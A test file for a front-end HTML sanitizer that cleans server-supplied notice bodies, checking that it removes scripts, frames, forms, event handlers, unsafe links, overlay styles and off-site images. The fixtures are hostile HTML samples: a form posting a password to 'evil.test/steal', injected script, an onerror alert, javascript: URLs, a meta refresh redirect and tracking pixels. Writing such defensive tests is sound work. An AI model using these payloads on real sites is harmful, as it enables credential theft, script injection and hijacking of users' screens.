import { describe, expect, it } from 'vitest'
import { cleanServerHtml, outsideLink, pictureSource } from './rich-html'

const CTX = {
  apiBase: 'http://api.orvanta.test/api',
  pageHref: 'https://app.orvanta.test/index.html#/pages/noticedetail/noticedetail?id=3',
  pictureHosts: ['img.example.com'],
}

/** The cleaned body as a document fragment to look into. */
function clean(html: unknown, ctx = CTX): HTMLElement {
  const box = document.createElement('div')
  box.innerHTML = cleanServerHtml(html, ctx)
  return box
}

describe('hostile bodies stay inside the notice', () => {
  it.each([
    ['a form posting to another site', '<form action="https://evil.test/steal" method="post"><input name="pw" type="password"><button>提交</button></form>', 'form, input, button'],
    ['a lone button and inputs', '<button formaction="https://evil.test/">领取</button><input type="submit" value="确定"><textarea>x</textarea><select><option>1</option></select>', 'button, input, textarea, select, option'],
    ['a dialog laid open over the screen', '<dialog open>中奖了</dialog>', 'dialog'],
    ['script, frames and objects', '<script>window.hacked=1</script><iframe src="https://evil.test"></iframe><object data="x"></object><embed src="x">', 'script, iframe, object, embed'],
    ['style sheets', '<style>body{display:none}</style>', 'style'],
    ['video and audio from anywhere', '<video src="http://evil.test/v.mp4" poster="http://evil.test/p.png"></video><audio src="x.mp3"></audio><picture><source srcset="http://evil.test/a.png"></picture>', 'video, audio, source, picture'],
    ['image maps', '<img src="https://cdn.test/a.png" usemap="#m"><map name="m"><area href="https://evil.test" shape="rect" coords="0,0,999,999"></map>', 'map, area, [usemap]'],
    ['SVG with its own links and styles', '<svg><a href="https://evil.test"><rect width="9999" height="9999"/></a></svg>', 'svg, rect'],
    ['the app’s own classes and ids', '<div class="van-overlay" id="app">遮罩</div>', '[class], [id]'],
    ['popovers', '<div popover id="p">弹层</div><span popovertarget="p">打开</span>', '[popover], [popovertarget]'],
    ['a page refresh to another site', '<meta http-equiv="refresh" content="0;url=https://evil.test/">', 'meta'],
    ['a base address and outside style sheets', '<base href="https://evil.test/"><link rel="stylesheet" href="https://evil.test/a.css">', 'base, link'],
    ['handlers on harmless tags', '<p onclick="location.href=\'https://evil.test\'">点我</p><img src="https://a.test/x.png" onerror="alert(1)">', '[onclick], [onerror]'],
  ])('%s', (_what, html, gone) => {
    const box = clean(html)
    expect(box.querySelectorAll(gone)).toHaveLength(0)
  })

  it('keeps the words of the controls it takes out', () => {
    const box = clean('<form><label>验证码</label><button>领取奖励</button></form>')
    expect(box.textContent).toBe('验证码领取奖励')
  })

  it.each([
    ['a fixed full-screen overlay', 'position:fixed;top:0;left:0;z-index:9999;background:#000', 'background: rgb(0, 0, 0);'],
    ['an absolutely placed layer', 'position: absolute; inset: 0; color: red', 'color: red;'],
    ['a sticky bar', 'position:sticky;bottom:0;font-weight:bold', 'font-weight: bold;'],
    ['a transform blown up over the screen', 'transform:scale(50);translate:10px;color:#333', 'color: rgb(51, 51, 51);'],
    ['widths past the screen', 'width:3000px;min-width:200vw;text-align:center', 'text-align: center;'],
    ['a width in viewport units', 'width:100vw;color:blue', 'color: blue;'],
    ['a screen-tall block', 'height:100vh;min-height:100dvh;padding:4px', 'padding: 4px;'],
    ['a background picture from any host', 'background-image:url(http://evil.test/track.gif);color:green', 'color: green;'],
    ['a float pulled out of the flow', 'float:right;margin:0 4px', 'margin: 0px 4px;'],
  ])('%s is dropped from the inline style', (_what, style, kept) => {
    const box = clean(`<p style="${style}">正文</p>`)
    expect(box.querySelector('p')!.getAttribute('style')).toBe(kept)
  })

  it.each([
    ['a share of the box', 'width:50%', 'width: 50%;'],
    ['the whole box', 'width:100%', 'width: 100%;'],
    ['auto', 'width:auto', 'width: auto;'],
  ])('a width that fits (%s) stays', (_what, style, kept) => {
    expect(clean(`<table style="${style}"><tr><td>1</td></tr></table>`).querySelector('table')!.getAttribute('style')).toBe(kept)
  })

  it('drops a style left with nothing in it, and oversized width attributes', () => {
    const box = clean('<p style="position:fixed">a</p><table width="900"><tr><td width="50%">b</td><td width="150%">c</td></tr></table>')
    expect(box.querySelector('p')!.hasAttribute('style')).toBe(false)
    expect(box.querySelector('table')!.hasAttribute('width')).toBe(false)
    expect([...box.querySelectorAll('td')].map((td) => td.getAttribute('width'))).toEqual(['50%', null])
  })
})

describe('links open outside the app', () => {
  it.each([
    ['https://www.orvanta.com/help', 'https://www.orvanta.com/help'],
    ['http://news.example.com/a?b=1', 'http://news.example.com/a?b=1'],
  ])('%s is kept, marked to open apart and without a referrer', (href, kept) => {
    const a = clean(`<a href="${href}" target="_self">查看</a>`).querySelector('a')!
    expect(a.getAttribute('href')).toBe(kept)
    expect(a.getAttribute('target')).toBe('_blank')
    expect(a.getAttribute('rel')).toBe('noopener noreferrer')
    expect(a.getAttribute('referrerpolicy')).toBe('no-referrer')
  })

  it.each([
    // Any of these would move the app itself: its own screens live in the hash.
    ['#/pages/login/login'],
    ['#top'],
    ['/pages/index/index'],
    ['index.html'],
    ['javascript:history.back()'],
    ['data:text/html,<h1>x</h1>'],
    ['orvanta://open/#/pages/user/user'],
    ['mailto:a@b.c'],
    ['//evil.test/x'],
    ['https://app.orvanta.test/#/pages/login/login'],
  ])('%s is left without an address', (href) => {
    const a = clean(`<a href="${href}">链接</a>`).querySelector('a')!
    expect(a.hasAttribute('href')).toBe(false)
    expect(a.textContent).toBe('链接')
  })

  it.each([
    ['https://a.test/x', 'https://a.test/x'],
    [' https://a.test/x ', 'https://a.test/x'],
    ['ftp://a.test/x', null],
    ['https://', null],
    [null, null],
  ])('outsideLink(%j) → %j', (href, out) => {
    expect(outsideLink(href, CTX.pageHref)).toBe(out)
  })

  it('never names the shell’s own page, which would load in the app’s place', () => {
    const androidShell = 'https://localhost/index.html#/pages/noticedetail/noticedetail?id=3'
    expect(outsideLink('https://localhost/index.html', androidShell)).toBeNull()
    expect(outsideLink('https://localhost:8443/x', androidShell)).toBeNull()
    expect(outsideLink('https://www.orvanta.com/x', 'capacitor://localhost/index.html')).toBe('https://www.orvanta.com/x')
  })
})

describe('pictures come from the market alone, without a referrer', () => {
  it.each([
    ['a path on the API server', '/api/assets/a.png', 'http://api.orvanta.test/api/assets/a.png'],
    ['a path without its leading slash', 'uploads/a.png', 'http://api.orvanta.test/uploads/a.png'],
    ['the API server over http', 'http://api.orvanta.test/uploads/a.png', 'http://api.orvanta.test/uploads/a.png'],
    ['a picture host over https', 'https://img.example.com/a.png', 'https://img.example.com/a.png'],
    ['a picture host without a scheme, taking the API’s', '//img.example.com/a.png', null],
    ['https from any other host', 'https://cdn.elsewhere.test/a.png', null],
    ['the page’s own host', 'https://app.orvanta.test/a.png', null],
    ['a picture host over plain http', 'http://img.example.com/a.png', null],
    ['plain http from another host', 'http://tracker.example.com/pixel.gif', null],
    ['another port of the API host over http', 'http://api.orvanta.test:8081/a.png', null],
    ['a data address', 'data:image/png;base64,iVBORw0KGgo=', null],
    ['a script address', 'javascript:alert(1)', null],
    ['a file on the phone', 'file:///sdcard/DCIM/a.jpg', null],
  ])('%s', (_what, src, loaded) => {
    const img = clean(`<img src="${src}" srcset="http://tracker.example.com/2x.gif 2x" width="900">`).querySelector('img')!
    expect(img.getAttribute('src')).toBe(loaded)
    expect(img.hasAttribute('srcset')).toBe(false)
    expect(img.getAttribute('referrerpolicy')).toBe('no-referrer')
  })

  it('in the shells a relative picture is the market’s, never the app’s own files', () => {
    const market = { apiBase: 'https://m.orvanta.example/api', pictureHosts: [] }
    for (const pageHref of ['https://localhost/index.html#/pages/noticedetail/noticedetail?id=3', 'capacitor://localhost/index.html']) {
      const img = clean('<p><img src="/api/files/notice-1.png"></p>', { ...market, pageHref }).querySelector('img')!
      expect(img.getAttribute('src')).toBe('https://m.orvanta.example/api/files/notice-1.png')
    }
  })

  it('with the API on the page’s own origin a relative picture reads as before', () => {
    const page = 'http://127.0.0.1:8080/index.html#/pages/noticedetail/noticedetail?id=3'
    expect(pictureSource('/api/assets/a.png', { apiBase: '/api', pageHref: page, pictureHosts: [] })).toBe('http://127.0.0.1:8080/api/assets/a.png')
    expect(pictureSource('/api/assets/a.png', { apiBase: 'https://api.orvanta.test/api', pageHref: page, pictureHosts: [] })).toBe(
      'https://api.orvanta.test/api/assets/a.png',
    )
  })
})

describe('only a text is HTML', () => {
  it.each([
    ['an object', { html: '<p>x</p>' }],
    ['a list', ['<p>x</p>']],
    ['a number', 42],
    ['true', true],
    ['null', null],
    ['nothing', undefined],
    ['an empty text', ''],
    ['blanks', '   '],
  ])('%s renders as nothing', (_what, html) => {
    expect(cleanServerHtml(html, CTX)).toBe('')
  })

  it('ordinary formatting survives the cleaning', () => {
    const box = clean('<h3>说明</h3><p style="text-align:center">产地<b>新疆</b></p><ul><li>一</li></ul><img src="https://img.example.com/a.png">')
    expect(box.querySelector('h3')!.textContent).toBe('说明')
    expect(box.querySelector('p')!.getAttribute('style')).toBe('text-align: center;')
    expect(box.querySelector('b')!.textContent).toBe('新疆')
    expect(box.querySelectorAll('li')).toHaveLength(1)
    expect(box.querySelector('img')!.getAttribute('src')).toBe('https://img.example.com/a.png')
  })
})
